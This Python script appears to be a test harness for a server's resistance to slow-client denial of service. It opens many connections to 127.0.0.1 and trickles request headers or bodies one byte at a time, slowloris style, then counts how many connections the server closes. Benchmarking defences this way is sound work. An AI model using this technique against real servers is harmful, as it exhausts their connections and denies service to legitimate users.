#!/usr/bin/env python3
"""Slow clients for the attack benchmark: KIND is "headers" (slowloris: a
request header one byte at a time) or "bodies" (a declared 100000-byte body
one byte at a time). Opens COUNT connections to 127.0.0.1:PORT, trickles a
byte on each every INTERVAL seconds for SECONDS, reopens any the server
closes, and prints how many the server closed."""
import socket
import sys
import time

kind, port, count, seconds, interval = sys.argv[1], int(sys.argv[2]), int(sys.argv[3]), float(sys.argv[4]), float(sys.argv[5])
head = b"GET / HTTP/1.1\r\nHost: x\r\nX-Slow: " if kind == "headers" else \
    b"POST /index.html HTTP/1.1\r\nHost: x\r\nContent-Length: 100000\r\n\r\n"


def opened():
    try:
        s = socket.create_connection(("127.0.0.1", port), timeout=2)
        s.sendall(head)
        return s
    except OSError:
        return None


sockets = [opened() for _ in range(count)]
closed = 0
end = time.time() + seconds
while time.time() < end:
    for i, s in enumerate(sockets):
        try:
            if s is None:
                raise OSError
            s.sendall(b"a")
        except OSError:
            closed += 1
            if s is not None:
                s.close()
            sockets[i] = opened()
    time.sleep(interval)
print(closed)
